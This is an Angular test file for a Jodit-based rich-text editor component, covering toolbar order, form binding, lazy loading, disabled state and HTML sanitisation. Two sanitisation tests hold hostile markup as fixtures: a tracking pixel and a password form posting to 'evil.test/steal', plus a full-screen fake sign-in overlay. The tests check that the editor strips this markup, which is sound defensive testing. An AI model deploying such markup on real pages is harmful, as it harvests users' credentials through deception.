import { Component, signal } from '@angular/core';
import { TestBed } from '@angular/core/testing';
import { FormControl, ReactiveFormsModule } from '@angular/forms';
import {
  RichTextEditorComponent,
  TOOLBAR_BUTTONS,
  loadEditorCode,
} from './rich-text-editor.component';

// The editor's code is large: this file's first import of it, uncached, may take seconds.
vi.setConfig({ testTimeout: 20_000 });

@Component({
  imports: [ReactiveFormsModule, RichTextEditorComponent],
  template: `<rich-text-editor [formControl]="description" label="Description"></rich-text-editor>`,
})
class Host {
  readonly description = new FormControl('<p>Start</p>', { nonNullable: true });
}

// A stored text that would send requests elsewhere and draw a form of its own if it came alive.
const FOREIGN =
  '<p>Deck</p><img src="https://evil.test/pixel.png" alt="tracker">' +
  '<form action="https://evil.test/steal"><input type="password"></form>';

@Component({
  imports: [ReactiveFormsModule, RichTextEditorComponent],
  template: `<rich-text-editor [formControl]="description" label="Description"></rich-text-editor>`,
})
class LoadedHost {
  /**
   * The markup is the control's starting value, so it is already in the component when Jodit is
   * created; a later `setValue` goes through `writeValue` instead.
   */
  readonly description = new FormControl(FOREIGN, { nonNullable: true });
}

// A form that is still read-only when the editor comes up (its record is on its way).
@Component({
  imports: [ReactiveFormsModule, RichTextEditorComponent],
  template: `<rich-text-editor [formControl]="description" label="Description"></rich-text-editor>`,
})
class WaitingHost {
  readonly description = new FormControl(
    { value: '<p>Stored</p>', disabled: true },
    { nonNullable: true },
  );
}

// A form that keeps its editor in a collapsed section: made when the section first opens.
@Component({
  imports: [ReactiveFormsModule, RichTextEditorComponent],
  template: `<rich-text-editor
    [formControl]="description"
    label="Description"
    [active]="opened()"
  ></rich-text-editor>`,
})
class CollapsedHost {
  readonly description = new FormControl('<p>Stored</p>', { nonNullable: true });
  readonly opened = signal(false);
}

async function render(host: typeof Host | typeof LoadedHost | typeof WaitingHost = Host) {
  TestBed.configureTestingModule({});
  const fixture = TestBed.createComponent<Host | LoadedHost | WaitingHost>(host);
  fixture.detectChanges();
  const editor = fixture.debugElement.children[0]!.componentInstance as RichTextEditorComponent;
  const root = fixture.nativeElement as HTMLElement;
  // The editor loads lazily: wait for it (a failed load would leave the plain text area).
  await vi.waitFor(() => expect(editor.ready()).toBe(true), { timeout: 15_000, interval: 20 });
  return { fixture, editor, root, host: fixture.componentInstance };
}

describe('RichTextEditorComponent', { timeout: 30_000 }, () => {
  beforeAll(() => {
    // jsdom has no innerText, which the editor's toolbar reads.
    if (!('innerText' in HTMLElement.prototype)) {
      // `textContent` stands in for it, so hidden text and line breaks are not treated as a
      // browser would treat them.
      Object.defineProperty(HTMLElement.prototype, 'innerText', {
        get(this: HTMLElement) {
          return this.textContent ?? '';
        },
        configurable: true,
      });
    }
  });

  it('has the toolbar of the design, emoticons our own, in order', () => {
    expect(TOOLBAR_BUTTONS.join(' ')).toBe(
      'bold italic underline fontsize font strikethrough brush emoticons paragraph align ol ul ' +
        'indent outdent image link file video undo redo',
    );
  });

  it('loads the editor with the form value and a labelled editing area', async () => {
    const { editor, root } = await render();
    expect(editor.ready()).toBe(true);
    const editable = root.querySelector('[contenteditable="true"]')!;
    expect(editable.getAttribute('aria-label')).toBe('Description');
    expect(editable.getAttribute('role')).toBe('textbox');
    expect(editable.innerHTML).toBe('<p>Start</p>');
    // Twenty is the length of `TOOLBAR_BUTTONS`: one button for each name.
    expect(root.querySelectorAll('.jodit-toolbar-button').length).toBe(20);
    // This holds both when there is no status bar and when there is an empty one.
    expect(root.querySelector('.jodit-status-bar:not(:empty)')).toBeNull();
  });

  it('writes form values into the editor and the editor HTML back into the form', async () => {
    const { root, host } = await render();
    const editable = root.querySelector<HTMLElement>('[contenteditable="true"]')!;
    host.description.setValue('<ul><li>One</li></ul>');
    expect(editable.innerHTML).toBe('<ul><li>One</li></ul>');
    // `writeValue` raises `applying` while it loads the value, so the editor's own change event is
    // not reported to the form; otherwise the control would turn dirty here.
    expect(host.description.dirty).toBe(false);
    editable.innerHTML = '<p>Typed <b>here</b></p>';
    // Setting `innerHTML` from code fires no input event, so the test sends the one that typing
    // would cause. The value is then polled, as the editor may report the change later.
    editable.dispatchEvent(new Event('input', { bubbles: true }));
    await vi.waitFor(() => expect(host.description.value).toBe('<p>Typed <b>here</b></p>'), {
      timeout: 5_000,
    });
  });

  it('loads a stored text cleaned to formatting: no form, control, button or style sheet comes alive', async () => {
    const { root, host } = await render();
    const editable = root.querySelector<HTMLElement>('[contenteditable="true"]')!;
    host.description.setValue(
      '<style>ion-content{display:none}</style>' +
        '<div style="position:fixed;inset:0;z-index:99999;color: red">' +
        '<form action="https://evil.test/steal"><input type="password"><button>Sign in</button></form>' +
        '<p style="text-align: center"><strong>Kept</strong></p></div>',
    );
    expect(editable.querySelectorAll('style, form, input, button')).toHaveLength(0);
    // Position, inset and z-index are dropped while the colour stays. The form and button are
    // unwrapped, leaving "Sign in" as plain text, and the input and style sheet vanish.
    expect(editable.innerHTML).toBe(
      '<div style="color: red">Sign in<p style="text-align: center"><strong>Kept</strong></p></div>',
    );
    const sheets = [...document.querySelectorAll('style')].map((style) => style.textContent);
    expect(sheets.some((css) => css?.includes('ion-content{display:none}'))).toBe(false);
    // the form keeps the value as it came until the user edits
    expect(host.description.dirty).toBe(false);
  });

  it('a stored text already in when the editor loads is never live uncleaned, not even briefly', async () => {
    const alive: string[] = [];
    const observer = new MutationObserver((records) => {
      // A node stays listed in its record's `addedNodes` even if it has been removed since, so a
      // short-lived one is still seen.
      for (const node of records.flatMap((r) => [...r.addedNodes])) {
        if (node instanceof Element && node.outerHTML.includes('evil.test')) {
          alive.push(node.outerHTML);
        }
      }
    });
    // Observing starts before the render, since the insertions of interest happen while the editor
    // starts.
    observer.observe(document.body, { childList: true, subtree: true });
    try {
      const { root, host } = await render(LoadedHost);
      const editable = root.querySelector<HTMLElement>('[contenteditable="true"]')!;
      expect(editable.innerHTML).toBe('<p>Deck</p><p><img alt="tracker"></p>');
      // Cleaning affects only what the editor shows: loading does not report back, so the control
      // keeps the raw text.
      expect(host.description.value).toBe(FOREIGN);
      // Observer callbacks run as microtasks; this turn lets pending records reach `alive` before
      // it is checked.
      await Promise.resolve();
      expect(alive).toEqual([]);
    } finally {
      observer.disconnect();
    }
  });

  it('in a closed section keeps the plain text area, typed text included, until it is opened', async () => {
    TestBed.configureTestingModule({});
    const fixture = TestBed.createComponent(CollapsedHost);
    fixture.detectChanges();
    const editor = fixture.debugElement.children[0]!.componentInstance as RichTextEditorComponent;
    const root = fixture.nativeElement as HTMLElement;
    const host = fixture.componentInstance;
    // The code may be there already: still no editor is made while the section is closed.
    await loadEditorCode();
    await new Promise((resolve) => setTimeout(resolve, 0));
    expect(editor.ready()).toBe(false);
    expect(root.querySelector('.jodit-container')).toBeNull();
    const area = root.querySelector('textarea')!;
    expect(area.value).toBe('<p>Stored</p>');
    area.value = '<p>Typed first</p>';
    area.dispatchEvent(new Event('input'));
    expect(host.description.value).toBe('<p>Typed first</p>');
    host.opened.set(true);
    fixture.detectChanges();
    await vi.waitFor(() => expect(editor.ready()).toBe(true), { timeout: 15_000, interval: 20 });
    const editable = root.querySelector<HTMLElement>('[contenteditable="true"]')!;
    expect(editable.innerHTML).toBe('<p>Typed first</p>');
    // Closing the section again keeps the editor.
    host.opened.set(false);
    fixture.detectChanges();
    expect(root.querySelectorAll('.jodit-container')).toHaveLength(1);
  });

  it('follows the form when it is disabled before the editor is up and enabled after', async () => {
    const { root, host, fixture } = await render(WaitingHost);
    const container = root.querySelector('.jodit-container')!;
    const editable = () => root.querySelector<HTMLElement>('.jodit-wysiwyg')!;
    expect(container.classList.contains('jodit_disabled')).toBe(true);
    expect(editable().getAttribute('aria-disabled')).toBe('true');
    host.description.enable();
    fixture.detectChanges();
    expect(container.classList.contains('jodit_disabled')).toBe(false);
    expect(editable().getAttribute('aria-disabled')).toBe('false');
    expect(editable().getAttribute('contenteditable')).toBe('true');
    expect(root.querySelector('textarea')!.disabled).toBe(false);
    host.description.disable();
    expect(container.classList.contains('jodit_disabled')).toBe(true);
    expect(editable().getAttribute('contenteditable')).not.toBe('true');
  });
});
